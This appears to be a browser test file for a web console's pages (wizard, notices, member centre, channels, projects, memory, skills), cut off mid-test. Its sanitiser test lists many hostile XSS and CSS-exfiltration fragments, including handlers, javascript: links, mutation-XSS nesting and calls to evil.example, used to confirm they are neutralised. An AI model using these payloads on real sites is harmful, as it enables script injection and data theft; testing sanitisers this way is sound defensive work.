// Browser tests of the second group of console pages: skills and skill hub, channels, projects,
// memory and growth, profile and member centre, the first-run wizard, the version block and the
// maker's notices; the allow-list sanitiser for the maker's HTML fragments; and a check that every
// dictionary key the page uses exists in all twelve languages. Registered by run.mjs.
import { readFileSync } from 'node:fs';
import { dirname, join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import vm from 'node:vm';
import { countFetches, fetchesRead } from './fetches_read.mjs';

const here = dirname(fileURLToPath(import.meta.url));
const webDir = join(here, '..', '..', 'web');

async function until(cond, ms = 5000) {
  const end = Date.now() + ms;
  while (!cond()) {
    if (Date.now() > end) throw new Error('condition not met in ' + ms + ' ms');
    await new Promise((r) => setTimeout(r, 25));
  }
}

// The keys the page asks the dictionaries for: t('…') and tf('…', …) in the script, and
// data-i18n="…" in the page and in markup the script builds.
export function usedKeys() {
  const app = readFileSync(join(webDir, 'js', 'app.js'), 'utf8');
  const page = readFileSync(join(webDir, 'index.html'), 'utf8');
  const keys = new Set();
  for (const m of app.matchAll(/\bt[f]?\(\s*'([^']+)'/g)) if (!m[1].endsWith('.')) keys.add(m[1]);
  for (const m of (app + page).matchAll(/data-i18n="([^"$]+)"/g)) keys.add(m[1]);
  // Keys built from a prefix and a fixed list (growth labels).
  const growth = { 'growth.dim.': ['knowledge', 'reasoning', 'coding', 'tool', 'creativity', 'memory'],
    'growth.type.': ['self_learning', 'skill_learned', 'task_completed'],
    'growth.trend.': ['improving', 'declining', 'stable', 'insufficient_data'] };
  for (const [prefix, list] of Object.entries(growth)) {
    assert.ok(app.includes("'" + prefix + "'"), 'the script builds keys from ' + prefix);
    for (const k of list) keys.add(prefix + k);
  }
  return [...keys].sort();
}

function dictionaries() {
  const window = { localStorage: { getItem: () => null, setItem() {} } };
  const document = { querySelectorAll: () => [], getElementById: () => null, dispatchEvent: () => {},
    documentElement: { setAttribute() {} } };
  vm.runInNewContext(readFileSync(join(webDir, 'js', 'i18n.js'), 'utf8'), { window, document, CustomEvent: class {} });
  return window.i18n.dictionaries;
}

// Part "onboarding": texts, the sanitiser, the first run and notices, the member centre; part
// "pages2": the other pages.
export function pageTests2(env, open, part) {
  const only = (name, register) => (...args) => (part === name ? register(...args) : undefined);
  const onboardingTest = only('onboarding', test);
  const onboardingSuite = only('onboarding', describe);
  const pagesTest = only('pages2', test);
  const pagesSuite = only('pages2', describe);
  const nav = async (page, name) => {
    await page.click('[data-page="' + name + '"]');
    await page.waitForSelector('#page-' + name + '.active');
  };
  const notices = (page) => page.evaluate(() => Array.from(document.querySelectorAll('.result-toast')).map((t) => t.textContent));
  const shot = (page, name) => page.screenshot({ path: join(env.outDir, name + '.png') });

  onboardingTest('every dictionary key the page uses exists, with a text, in all twelve languages', () => {
    const keys = usedKeys();
    assert.ok(keys.length > 60, 'keys found: ' + keys.length);
    const dicts = dictionaries();
    assert.equal(Object.keys(dicts).length, 12);
    const missing = [];
    for (const [code, dict] of Object.entries(dicts)) {
      for (const k of keys) if (typeof dict[k] !== 'string' || !dict[k].trim()) missing.push(code + ':' + k);
    }
    assert.deepEqual(missing, []);
  });

  onboardingTest('the sanitiser leaves nothing active in hostile fragments', async () => {
    const { context, page } = await open();
    const port = new URL(env.base).port;
    const cases = [
      // fragment, expected markup
      ['<p>Hello <b>world</b></p>', '<p>Hello <b>world</b></p>'],
      ['<script>window.__pwned=1</script><p>x</p>', '<p>x</p>'],
      ['<img src=x onerror="window.__pwned=2">', '<img>'],
      ['<img src="https://cdn.example/a.png" alt="a" onload="x()">', '<img src="https://cdn.example/a.png" alt="a">'],
      ['<a href="javascript:window.__pwned=3">go</a>', '<a target="_blank" rel="noopener noreferrer">go</a>'],
      ['<a href=" JaVaScRiPt:alert(1)">go</a>', '<a target="_blank" rel="noopener noreferrer">go</a>'],
      ['<a href="data:text/html,<script>alert(1)</script>">d</a>', '<a target="_blank" rel="noopener noreferrer">d</a>'],
      ['<a href="https://maker.example/x" target="_self">ok</a>', '<a href="https://maker.example/x" target="_blank" rel="noopener noreferrer">ok</a>'],
      ['<a href="//evil.example/x">proto-relative</a>', '<a target="_blank" rel="noopener noreferrer">proto-relative</a>'],
      ['<svg onload="window.__pwned=4"><script>window.__pwned=5</script></svg>after', 'after'],
      ['<math><mtext><img src=x onerror="window.__pwned=6"></mtext></math>', ''],
      ['<form action="https://evil.example"><form><input name="a"><button formaction="javascript:alert(1)">b</button></form></form>t', 't'],
      ['<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">', ''],
      ['<div style="background:url(javascript:alert(1))" class="c">s</div>', '<div class="c">s</div>'],
      ['<div style="color: red" data-act="backup-delete" data-name="x" id="dashboard-cards">s</div>', '<div style="color: red">s</div>'],
      // Style keeps only harmless properties, read back from the browser's parser (escapes resolved).
      ['<a href="https://maker.example/c" style="position:fixed;inset:0;z-index:99999;opacity:.01;color:red">c</a>',
        '<a href="https://maker.example/c" style="color: red" target="_blank" rel="noopener noreferrer">c</a>'],
      ['<p style="background:u\\72l(https://evil.example/x);margin:0 auto;transform:scale(9)">m</p>',
        '<p style="margin-top: 0px; margin-right: auto; margin-bottom: 0px; margin-left: auto">m</p>'],
      ['<p style="color:red;background-image:image-set(\'/api/probe\' 1x);font-weight:bold !important">i</p>',
        '<p style="color: red; font-weight: bold">i</p>'],
      ['<p style="width:calc(100% - 2px);color:var(--accent);cursor:url(/x),auto">v</p>',
        '<p style="width: calc(100% - 2px); color: var(--accent)">v</p>'],
      // An image never names the console itself: its paths act on a GET.
      ['<img src="' + env.base + 'api/member/logout" alt="x">', '<img alt="x">'],
      // Nor by another name of this machine on the console's port; another port is another server.
      ...['localhost', 'LOCALHOST.', 'app.localhost', '[::1]', '127.0.0.2', '2130706433', '0.0.0.0', '[::ffff:127.0.0.1]']
        .map((host) => ['<img src="http://' + host + ':' + port + '/api/member/logout" alt="x">', '<img alt="x">']),
      ['<img src="http://127.0.0.1:1/a.png">', '<img src="http://127.0.0.1:1/a.png">'],
      ['<img src="https://cdn.example:' + port + '/a.png">', '<img src="https://cdn.example:' + port + '/a.png">'],
      ['<custom-el onclick="x()"><b>kept</b></custom-el>', '<b>kept</b>'],
      ['<noscript><p title="</noscript><img src=x onerror=window.__pwned=7>"></p></noscript>', ''],
      ['<template><img src=x onerror=window.__pwned=8></template>', ''],
      ['<style>body{display:none}</style><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel=stylesheet href=x>', ''],
      ['<details open ontoggle="window.__pwned=9"><summary>s</summary></details>', '<details open=""><summary>s</summary></details>'],
      ['text & <b>bold</b> &lt;tag&gt;', 'text &amp; <b>bold</b> &lt;tag&gt;'],
    ];
    const got = await page.evaluate(async (list) => {
      const out = list.map(([frag]) => window.zuvo.sanitizeHTML(frag).toString());
      // Put them all into the page and give any handler a chance to run.
      const box = document.createElement('div');
      box.innerHTML = out.join('');
      document.body.appendChild(box);
      box.querySelectorAll('details').forEach((d) => { d.open = !d.open; });
      await new Promise((r) => setTimeout(r, 300));
      const active = Array.from(box.querySelectorAll('*')).filter((el) => Array.from(el.attributes).some((a) =>
        /^on/i.test(a.name) || /^data-/.test(a.name) || /^\s*(javascript|data):/i.test(a.value))).length;
      const scripts = box.querySelectorAll('script, iframe, object, embed, form, input, button, svg, math, style, meta, link').length;
      box.remove();
      return { out, active, scripts, pwned: window.__pwned === undefined ? null : window.__pwned };
    }, cases);
    got.out.forEach((markup, i) => assert.equal(markup, cases[i][1], 'case ' + JSON.stringify(cases[i][0])));
    assert.deepEqual({ active: got.active, scripts: got.scripts, pwned: got.pwned }, { active: 0, scripts: 0, pwned: null });
    await context.close();
  });

  onboardingSuite('first run, version block and notices', () => {
    const steps = [
      { id: 'welcome', html: '<h2>Welcome <img src=x onerror="window.__pwned=1"></h2>', button: 'Start <now>' },
      { id: 'account', html: '<p>Account</p>', bonus_html: '<p class="bonus">100k free</p>' },
      { id: 'models', html: '<p>Models</p>' },
      { id: 'chat', html: '<p>Chat</p>', welcome_message: '<b>Hi</b> there' },
      { id: 'plans', html: '<p>Plans</p>', plans_html: '<table><tr><td>Pro</td></tr></table>' },
      { id: 'complete', html: '<p>Done</p>', shortcuts: [{ label: 'Skills <x>', page: 'skills' }, { label: 'Projects', page: 'projects' }] },
    ];
    const firstRun = (s) => {
      s.onboarding = { is_first_run: true, config: {
        install: { slides: ['<p>slide 1</p>', '<p>slide 2<script>window.__pwned=2</script></p>'], interval: 400,
          css: '@import "https://evil.example/a.css";.ob-slide p{outline:1px solid red}' },
        promotions: { css: 'input[value^="a"]{background:url(https://evil.example/?a)}' },
        onboarding: { steps, default_base_url: 'https://relay.example/v1' },
        announcement: '<p onclick="x()">News</p>' } };
    };

    test('the wizard runs from the first start to completion against the relay fakes', async () => {
      const { context, page, fake } = await open({ seed: firstRun });
      await page.waitForSelector('#first-run-overlay:not(.hidden) .ob-panel.active');
      const start = await page.evaluate(() => ({
        sidebar: getComputedStyle(document.getElementById('sidebar')).display,
        dots: Array.from(document.querySelectorAll('.ob-num')).map((d) => d.textContent).join(''),
        button: document.querySelector('[data-act="ob-start"]').textContent,
        announcement: document.querySelector('.ob-announcement').innerHTML,
        style: (document.getElementById('maker-styles') || {}).textContent,
        slide: getComputedStyle(document.querySelector('.ob-slide p')).outlineStyle,
        pwned: window.__pwned === undefined ? null : window.__pwned,
      }));
      assert.deepEqual(start, { sidebar: 'none', dots: '123456', button: 'Start <now>',
        announcement: '<div class="maker-fragment"><p>News</p></div>',
        style: '.maker-fragment :is(.ob-slide p) { outline: red solid 1px; }', slide: 'solid', pwned: null });
      await page.waitForFunction(() => document.querySelectorAll('.ob-slide')[1].classList.contains('active'), null, { timeout: 3000 });
      await shot(page, 'wizard-welcome');
      await page.click('[data-act="ob-start"]');

      // Account: send a code, register, test the connection.
      await page.fill('#ob-email', 'me@example.com');
      await page.click('#ob-send-code');
      await page.waitForFunction(() => /^\d+s$/.test(document.getElementById('ob-send-code').textContent));
      await page.click('#ob-send-code', { force: true });
      await page.fill('#ob-code', '123456');
      await page.fill('#ob-password', 'secret-password');
      await page.click('#ob-register-btn');
      await page.waitForSelector('#ob-account-next:not(.hidden)');
      assert.equal(await page.innerText('#ob-register-result'), '✅ 注册成功！已获得免费 Token\nAPI Key: sk-relay-012...');
      assert.equal(await page.textContent('#ob-register-btn'), '已注册');
      await page.click('[data-act="ob-test"]');
      await page.waitForFunction(() => document.getElementById('ob-test-result').textContent.startsWith('✅'));
      assert.equal(await page.textContent('#ob-test-result'), '✅ 连接成功！ (3 个模型)');
      await page.click('#ob-account-next [data-act="ob-next"]');

      // Models: loaded on arrival, markup as text, a click selects.
      await page.waitForSelector('.ob-model');
      assert.deepEqual(await page.evaluate(() => Array.from(document.querySelectorAll('.ob-model')).map((m) => m.textContent)),
        ['m-1', 'm-2', '<b>m-3</b>']);
      await page.click('.ob-model:nth-child(2)');
      assert.equal(await page.textContent('.ob-model.selected'), 'm-2');
      await page.click('.ob-panel.active [data-act="ob-next"]');

      // Chat: a message goes to the agent over the live channel.
      assert.equal(await page.innerHTML('.ob-panel.active .ob-line.bot'), '<div class="maker-fragment"><b>Hi</b> there</div>');
      await page.fill('#ob-chat-input', 'hello <b>bot</b>');
      await page.press('#ob-chat-input', 'Enter');
      const lines = await page.evaluate(() => Array.from(document.querySelectorAll('#ob-chat .ob-line')).map((l) => l.textContent));
      assert.deepEqual(lines, ['Hi there', 'hello <b>bot</b>', '🐾 思考中...']);
      await page.click('.ob-panel.active [data-act="ob-next"]');
      await page.click('.ob-panel.active [data-act="ob-next"]');
      const done = await page.evaluate(() => ({
        dots: Array.from(document.querySelectorAll('.ob-num')).map((d) => d.textContent).join(''),
        width: document.getElementById('ob-progress').style.width,
        shortcuts: Array.from(document.querySelectorAll('.ob-panel.active [data-act="ob-finish"]')).map((b) => b.textContent),
      }));
      assert.deepEqual(done, { dots: '✓✓✓✓✓6', width: '100%', shortcuts: ['Skills <x>', 'Projects', '进入主界面 →'] });
      await page.click('.ob-panel.active [data-act="ob-finish"][data-page="skills"]');
      await page.waitForSelector('#page-skills.active');
      assert.ok(await page.isHidden('#first-run-overlay'));
      assert.notEqual(await page.evaluate(() => getComputedStyle(document.getElementById('sidebar')).display), 'none');
      assert.deepEqual(fake.state.onboardingPosts.map((p) => p.action), ['send_code', 'register', 'test_connection', 'test_connection', 'complete']);
      assert.deepEqual(fake.state.onboardingPosts[1], { action: 'register', email: 'me@example.com', code: '123456', password: 'secret-password' });
      await context.close();
    });

    test('a configuration without steps shows nothing; four steps count to four', async () => {
      const a = await open({ seed: (s) => { s.onboarding = { is_first_run: true, config: { onboarding: { steps: [] } } }; } });
      await a.page.waitForTimeout(900);
      assert.ok(await a.page.isHidden('#first-run-overlay'));
      await a.context.close();
      const b = await open({ seed: (s) => { s.onboarding = { is_first_run: true, config: { onboarding: { steps: [
        { id: 'welcome', html: '' }, { id: 'other', html: '<p>x</p>' }, { id: 'models', html: '' }, { id: 'complete', html: '' }] } } }; } });
      await b.page.waitForSelector('.ob-panel.active');
      await b.page.click('[data-act="ob-start"]');
      await b.page.click('.ob-panel.active [data-act="ob-next"]');
      await b.page.waitForSelector('.ob-model');
      await b.page.click('.ob-panel.active [data-act="ob-next"]');
      await b.page.click('.ob-panel.active [data-act="ob-next"]').catch(() => {});
      assert.equal(await b.page.evaluate(() => Array.from(document.querySelectorAll('.ob-num')).map((d) => d.textContent).join('')), '✓✓✓4');
      await b.context.close();
    });

    test('a blocked version covers the console; a javascript: update address gives no button', async () => {
      const cases = [
        [{ force_kill: true, force_kill_action: 'block', force_kill_message: 'Old <version>', force_kill_update_url: 'https://get.example/new' }, true, 'https://get.example/new'],
        [{ force_kill: true, force_kill_action: 'warn', force_kill_update_url: 'javascript:alert(1)' }, false, null],
      ];
      for (const [state, blocked, link] of cases) {
        const { context, page } = await open({ seed: (s) => { s.onboarding = state; } });
        await page.waitForSelector('#version-blocked-overlay:not(.hidden)');
        const r = await page.evaluate(() => ({
          text: document.querySelector('.blocked-box p').textContent,
          link: document.querySelector('.blocked-box a') ? document.querySelector('.blocked-box a').getAttribute('href') : null,
          blocked: document.body.classList.contains('version-blocked'),
        }));
        assert.deepEqual(r, { text: state.force_kill_message || '此版本已被强制下线', link, blocked });
        if (blocked) await shot(page, 'version-blocked');
        await context.close();
      }
    });

    test('notices: highest priority first, frequency kept in local storage, fragments cleaned', async () => {
      const now = Date.now();
      const promos = (s) => {
        s.onboarding = { is_first_run: false, config: { promotions: { enabled: true, items: [
          { id: 'low', html: '<p>low</p>', priority: 1 },
          { id: 'daily', html: '<p onclick="x()">daily <a href="javascript:y()">l</a></p>', priority: 5, frequency: 'daily', type: 'banner' },
          { id: 'expired', html: '<p>old</p>', priority: 9, end_date: '2020-01-01' },
          { id: 'future', html: '<p>later</p>', priority: 9, start_date: '2999-01-01' },
        ] } } };
      };
      const cases = [
        // stored time of "daily" (ms ago), notice shown
        [null, 'daily'],
        [23 * 3600e3, 'low'],
        [24 * 3600e3, 'daily'],
      ];
      for (const [ago, shown] of cases) {
        const storage = ago === null ? {} : { zuvo_promo_daily: new Date(now - ago).toISOString() };
        // The page's clock is the seeds' moment: a slow run moves no stored time across a day.
        const { context, page } = await open({ now, seed: promos, storage });
        await page.waitForSelector('.zuvo-promo');
        const r = await page.evaluate(() => ({
          count: document.querySelectorAll('.zuvo-promo').length,
          text: document.querySelector('.zuvo-promo').textContent.replace('×', '').trim(),
          handlers: Array.from(document.querySelectorAll('.zuvo-promo *')).filter((e) => e.hasAttribute('onclick') || e.hasAttribute('href')).length,
          stored: localStorage.getItem('zuvo_promo_daily'),
        }));
        assert.equal(r.count, 1);
        assert.equal(r.text, shown === 'daily' ? 'daily l' : 'low', JSON.stringify([ago, r]));
        assert.equal(r.handlers, 0);
        if (shown === 'daily') {
          assert.equal(r.stored, new Date(now).toISOString(), 'the time shown is stored');
          await page.click('.zuvo-promo-close');
          await page.waitForFunction(() => !document.querySelector('.zuvo-promo'));
        }
        await context.close();
      }
    });
  });

  onboardingSuite('profile and member centre', () => {
    test('the agent card loads, saves and polishes', async () => {
      const { context, page, fake } = await open();
      // The record and the click in one task: the host's own status frames cannot come between.
      await page.evaluate(() => {
        window.zuvo.dispatch({ type: 'status', data: { Tier: 1, Uptime: 125e9,
          MemoryStats: { MessageCount: 9, EpisodeCount: 4 }, HWProfile: { Score: 61.5 } } });
        document.getElementById('user-block').click();
      });
      await page.waitForFunction(() => document.getElementById('profile-name').value === 'Mimi');
      await page.waitForFunction(() => document.getElementById('pf-skills').textContent === '3');
      // The shown page draws every status that arrives (the host's own ones too): the record again
      // and the read in one task.
      const r = await page.evaluate(() => {
        window.zuvo.dispatch({ type: 'status', data: { Tier: 1, Uptime: 125e9,
          MemoryStats: { MessageCount: 9, EpisodeCount: 4 }, HWProfile: { Score: 61.5 } } });
        return {
          persona: document.getElementById('profile-persona').value,
          avatar: document.getElementById('profile-avatar').textContent,
          figures: ['pf-skills', 'pf-episodes', 'pf-score', 'pf-uptime', 'pf-tasks'].map((id) => document.getElementById(id).textContent),
        };
      });
      assert.deepEqual(r, { persona: 'A <b>helpful</b> butler', avatar: 'M', figures: ['3', '4', '62/100', '2m 5s', '9'] });
      await page.fill('#profile-name', 'nova');
      await page.click('#profile-save');
      await page.waitForFunction(() => document.getElementById('user-name').textContent === 'nova');
      assert.equal(await page.textContent('#user-avatar'), 'N');
      assert.ok((await notices(page)).includes('已保存'));
      assert.deepEqual(fake.calls('/api/profile', 'POST')[0].body, { name: 'nova' });
      await page.click('#profile-polish');
      await page.waitForFunction(() => document.getElementById('profile-persona').value === 'Polished persona');
      assert.equal(await page.textContent('#profile-polish'), '🤖 AI 润色');
      fake.state.polish = { polished_text: 'unchanged', error: 'no LLM provider configured' };
      await page.click('#profile-polish');
      await page.waitForFunction(() => Array.from(document.querySelectorAll('.result-toast')).some((t) => t.textContent === 'no LLM provider configured'));
      await context.close();
    });

    test('sign-in, code count-down, check-in, quota and sign-out', async () => {
      const { context, page, fake } = await open();
      fake.fail.set('/api/member/status', { status: 200, body: '{"success":false,"message":"relay service not configured"}', contentType: 'application/json' });
      await nav(page, 'profile');
      await page.waitForFunction(() => document.getElementById('member-note').textContent !== '');
      assert.equal(await page.textContent('#member-note'), 'relay service not configured');
      assert.ok(await page.isVisible('#member-signin'));
      fake.fail.delete('/api/member/status');

      await page.click('[data-member-tab="register"]');
      await page.click('#member-send-code');
      assert.ok((await notices(page)).includes('请先输入邮箱'));
      await page.fill('#member-reg-email', 'a@b.c');
      fake.state.memberAnswers.sendCode = { success: false, message: 'send failed: relay error' };
      await page.click('#member-send-code');
      await page.waitForFunction(() => Array.from(document.querySelectorAll('.result-toast')).some((t) => t.textContent === 'send failed: relay error'));
      assert.equal(await page.textContent('#member-send-code'), '发送验证码', 'a failed send is reported and the button comes back');
      delete fake.state.memberAnswers.sendCode;
      await page.click('#member-send-code');
      await page.waitForFunction(() => document.getElementById('member-send-code').textContent === '60s');
      await page.evaluate(() => { const b = document.getElementById('member-send-code'); b.disabled = false; b.click(); });
      assert.equal(fake.calls('/api/member/send-code').length, 2, 'a second request during the count-down sends nothing');

      await page.click('[data-member-tab="login"]');
      await page.click('#member-login-btn');
      assert.ok((await notices(page)).includes('请填写邮箱和密码'));
      fake.state.memberStatus = { logged_in: true, email: 'a@b.c', tier: 'pro' };
      await page.fill('#member-login-email', 'a@b.c');
      await page.fill('#member-login-password', 'pw');
      await page.press('#member-login-password', 'Enter');
      await page.waitForSelector('#member-center:not(.hidden)');
      await page.waitForFunction(() => document.getElementById('member-used').textContent === '1,234,567');
      const m = await page.evaluate(() => ['member-email', 'member-tier-badge', 'member-tier-label', 'member-remaining', 'member-checkin-state']
        .map((id) => document.getElementById(id).textContent));
      assert.deepEqual(m, ['a@b.c', 'PRO', 'PRO 会员', '0', '今日未打']);
      await page.click('#member-checkin-btn');
      await page.waitForFunction(() => document.getElementById('member-checkin-btn').textContent === '今日已打卡');
      assert.ok((await notices(page)).includes('打卡成功！获得 100,000 Token'));
      assert.ok(await page.isDisabled('#member-checkin-btn'));
      await shot(page, 'profile-member');
      const statusCalls = fake.calls('/api/member/status').length;
      await page.click('#member-logout');
      await page.waitForSelector('#member-signin:not(.hidden)');
      assert.equal(fake.calls('/api/member/status').length, statusCalls);
      await context.close();
    });
  });

  pagesSuite('channels, projects, memory and growth', () => {
    let ctx;
    before(async () => { ctx = await open(); });
    after(async () => { await ctx.context.close(); });

    test('channel cards, the editor keeps a stored secret and markup inert, test shows Off', async () => {
      const { page, fake } = ctx;
      await nav(page, 'channels');
      await page.waitForSelector('.channel-card');
      const cards = await page.evaluate(() => Array.from(document.querySelectorAll('.channel-card')).map((c) => ({
        dot: c.querySelector('.dot').className, state: c.querySelector('.channel-state').textContent })));
      assert.deepEqual(cards, [{ dot: 'dot on', state: 'Running' }, { dot: 'dot warn', state: 'Configured (restart to activate)' },
        { dot: 'dot ', state: 'Not configured' }]);
      await page.click('.channel-card[data-channel-id="telegram"] [data-act="channel-edit"]');
      await page.waitForSelector('#channel-save');
      const ed = await page.evaluate(() => ({
        token: document.querySelector('[data-field="token"]').value,
        type: document.querySelector('[data-field="token"]').type,
        debug: document.querySelector('[data-field="debug"]').checked,
        allow: document.querySelector('[data-field="allow_from"]').value,
        name: document.querySelector('[data-field="name"]').value,
        imgs: document.querySelectorAll('.modal img').length,
      }));
      assert.deepEqual(ed, { token: '', type: 'password', debug: true, allow: '', name: '"><img src=x onerror=window.__pwned=1>', imgs: 0 });
      // Only the fields changed on the page are sent: what is unchanged may have been edited in
      // config.yaml since the page read it.
      await page.click('[data-field="debug"]');
      await page.fill('[data-field="name"]', 'bot');
      await page.click('#channel-save');
      await page.waitForFunction(() => !document.getElementById('channel-save'));
      assert.deepEqual(fake.calls('/api/gateways/save')[0].body, { id: 'telegram', config: { debug: false, name: 'bot' } });
      assert.ok((await notices(page)).includes('Saved. Restart to apply.'));
      await page.click('.channel-card[data-channel-id="discord"] [data-act="channel-test"]');
      await page.waitForFunction(() => document.querySelector('.channel-card[data-channel-id="discord"] [data-act="channel-test"]').textContent === '✗ Off');
      assert.equal(await page.getAttribute('.channel-card[data-channel-id="discord"] [data-act="channel-test"]', 'title'), 'channel is not running');
      await page.waitForFunction(() => document.querySelector('.channel-card[data-channel-id="discord"] [data-act="channel-test"]').textContent === 'Test',
        null, { timeout: 5000 });
    });

    test('projects: runtimes, cards, delete, and AI modify reusing its contact', async () => {
      const { page, fake } = ctx;
      await nav(page, 'projects');
      await page.waitForSelector('.project-card');
      const r = await page.evaluate(() => ({
        count: document.getElementById('projects-count').textContent,
        runtimes: Array.from(document.querySelectorAll('#projects-runtimes .runtime')).map((e) => e.textContent.replace(/\s+/g, ' ').trim()),
        card: document.querySelector('.project-card').innerText.replace(/\s+/g, ' '),
        link: document.querySelector('.project-card a').getAttribute('href'),
      }));
      assert.equal(r.count, '1 project');
      assert.deepEqual(r.runtimes, ['🐍 python 3.11.2', '🔵 go detected', '🔹 zig 0.11']);
      assert.ok(r.card.startsWith('Todo <App> web react active 1 task todo list ID: p1 12 files 1.2 MB'), r.card);
      assert.equal(r.link, '/project/p1/00112233445566778899aabbccddeeff/');  // the preview under its key
      await page.click('[data-act="project-ai"][data-id="p1"]');
      await page.waitForSelector('#page-chat.active');
      await nav(page, 'projects');
      await page.waitForSelector('.project-card');
      await page.click('[data-act="project-ai"][data-id="p1"]');
      await page.waitForSelector('#page-chat.active');
      await until(() => fake.calls('/api/contacts', 'GET').length >= 2);
      const posts = fake.calls('/api/contacts', 'POST');
      assert.equal(posts.length, 1, 'the second time reuses the contact');
      assert.equal(posts[0].body.name, '项目-Todo <App>');
      assert.ok(posts[0].body.system_prompt.includes('1. 使用 project_sandbox 工具的 "info" action (project_id: "p1") 查看项目文件列表'));
      await page.waitForFunction(() => window.zuvo.chatState.activeContact && window.zuvo.chatState.activeContact.id === 'c1');
      await page.evaluate(() => window.zuvo.setActiveContact(null));
      await nav(page, 'projects');
      await page.waitForSelector('.project-card');
      await page.click('[data-act="project-delete"][data-id="p1"]');
      await page.waitForFunction(() => document.getElementById('projects-list').textContent.includes('No projects yet'));
      assert.deepEqual(fake.calls('/api/sandbox/delete')[0].body, { project_id: 'p1' });
    });

    test('memory cards, episodes and files; growth figures, dimensions, records and export', async () => {
      const { page } = ctx;
      await nav(page, 'memory');
      await page.waitForSelector('#memory-cards .stat-card');
      await page.waitForSelector('#memory-files .row-item');
      const mem = await page.evaluate(() => ({
        cards: Array.from(document.querySelectorAll('#memory-cards .stat-value')).map((e) => e.textContent),
        episodes: Array.from(document.querySelectorAll('#memory-episodes .row-item .grow')).map((e) => e.textContent),
        files: Array.from(document.querySelectorAll('#memory-files .row-item')).map((e) => e.innerText.replace(/\s+/g, ' ').trim()),
      }));
      assert.deepEqual(mem, { cards: ['120', '8', '1.5 MB', '5'], episodes: ['Talked about <script>', 'Untitled'],
        files: ['📄 notes.md 2.0 KB', '📋 data.json 10.0 B'] });
      await nav(page, 'growth');
      await page.waitForSelector('.growth-record');
      const g = await page.evaluate(() => ({
        count: document.getElementById('growth-count').textContent,
        figures: Array.from(document.querySelectorAll('#growth-figures .stat-value')).map((e) => e.textContent),
        coding: document.querySelector('.progress.dim-coding > div').style.width,
        codingValue: document.querySelector('.progress.dim-coding').nextElementSibling.textContent,
        types: Array.from(document.querySelectorAll('#growth-cats .row-item')).map((e) => e.innerText.replace(/\s+/g, ' ').trim()),
        record: document.querySelector('.growth-record').innerText.replace(/\s+/g, ' '),
      }));
      assert.deepEqual(g.figures, ['1', '1', '4', 'Improving']);
      assert.equal(g.count, '1 records');
      assert.equal(g.coding, '73%');
      assert.equal(g.codingValue, '7.3');
      assert.deepEqual(g.types, ['development 1', 'Self-learning 1', 'odd_type 2']);
      assert.ok(g.record.startsWith('Self-learning Learned <Go> 7.3') && g.record.includes('🎯 go-basics') &&
        g.record.includes('Coding 8 · good') && g.record.includes('Model: gpt-x · Tokens: 1.5K · Source: self'), g.record);
      await page.click('#growth-export-btn');
      await page.waitForFunction(() => document.getElementById('growth-export-msg').textContent.startsWith('✅'));
      assert.equal(await page.innerText('#growth-export-msg'), '✅ Exported 1 growth records to /data/growth_md\nOutput: /data/growth_md');
    });

    test('counts the server could not read show as unknown, never 0; a failed tool call is marked failed', async () => {
      const { page, fake } = ctx;
      const kept = fake.state.memory;
      fake.state.memory = { MessageCount: null, EpisodeCount: 0, DBSizeBytes: 2048, WorkingLen: 2, TripleCount: null,
        ProcedureCount: null };
      try {
        const unknown = await page.evaluate(() => window.i18n.t('common.unknown'));
        assert.ok(unknown && unknown !== 'common.unknown' && unknown !== '0', unknown);
        await nav(page, 'memory');
        await page.waitForFunction(() => document.querySelector('#memory-cards .stat-value')?.textContent !== '120');
        const cards = await page.evaluate(() => Array.from(document.querySelectorAll('#memory-cards .stat-value')).map((e) => e.textContent));
        assert.deepEqual(cards, [unknown, '0', '2.0 KB', '2']);
        await nav(page, 'dashboard');
        // The frame and the reads in one task: the host's own status frames cannot come between.
        const figures = await page.evaluate(() => {
          window.zuvo.dispatch({ type: 'status', data: { Tier: 1, MemoryStats: { MessageCount: null, EpisodeCount: null } } });
          const dash = ['dash-messages', 'dash-episodes'].map((id) => document.getElementById(id).textContent);
          document.getElementById('user-block').click();
          return { dash, profile: ['pf-episodes', 'pf-tasks'].map((id) => document.getElementById(id).textContent) };
        });
        assert.deepEqual(figures, { dash: [unknown, unknown], profile: [unknown, unknown] });
        // A status arriving while the profile is shown redraws its figures.
        const later = await page.evaluate(() => {
          window.zuvo.dispatch({ type: 'status', data: { Tier: 1, Uptime: 125e9, HWProfile: { Score: 61.6 },
            MemoryStats: { MessageCount: 7, EpisodeCount: 3 } } });
          return ['pf-score', 'pf-uptime', 'pf-tasks', 'pf-episodes'].map((id) => document.getElementById(id).textContent);
        });
        assert.deepEqual(later, ['62/100', '2m 5s', '7', '3']);
      } finally {
        fake.state.memory = kept;
      }
      await nav(page, 'chat');
      const steps = await page.evaluate(() => {
        const z = window.zuvo;
        z.setActiveContact(null);
        z.dispatch({ type: 'thinking', text: '✓ web_fetch completed (120 bytes)' });
        z.dispatch({ type: 'thinking', text: '✗ memory_search failed: the memory search failed: the memory database is busy.' });
        z.dispatch({ type: 'chat_response', text: 'done' });
        const blocks = document.querySelectorAll('#chat-messages .think-block');
        return Array.from(blocks[blocks.length - 1].querySelectorAll('.think-step')).map((s) => ({
          failed: s.classList.contains('failed'), text: s.lastElementChild.textContent,
          color: getComputedStyle(s.lastElementChild).color }));
      });
      assert.deepEqual(steps.map(({ failed, text }) => ({ failed, text })), [
        { failed: false, text: '✓ web_fetch completed (120 bytes)' },
        { failed: true, text: '✗ memory_search failed: the memory search failed: the memory database is busy.' },
      ]);
      assert.notEqual(steps[1].color, steps[0].color, 'the failed step is drawn in the failure colour');
    });

    test('growth labels stay in the language the page started with', async () => {
      const { page } = ctx;
      await page.selectOption('#lang-select', 'de');
      await nav(page, 'growth');
      await page.waitForSelector('.growth-record');
      assert.equal(await page.textContent('.dim-row .dim-label'), 'Knowledge');
      await page.selectOption('#lang-select', 'en');
    });
  });

  pagesSuite('skills page and hub', () => {
    let ctx;
    before(async () => {
      ctx = await open();
      await nav(ctx.page, 'skills');
      await ctx.page.waitForSelector('.skills-table');
    });
    after(async () => { await ctx.context.close(); });
    const rows = (page) => page.evaluate(() => Array.from(document.querySelectorAll('.skills-table tr[data-id]')).map((r) => r.dataset.id));

    test('the table sorts, shows sources and markup as text', async () => {
      const { page } = ctx;
      assert.deepEqual(await rows(page), ['notes', 'web-search', 'core']);
      const r = await page.evaluate(() => ({
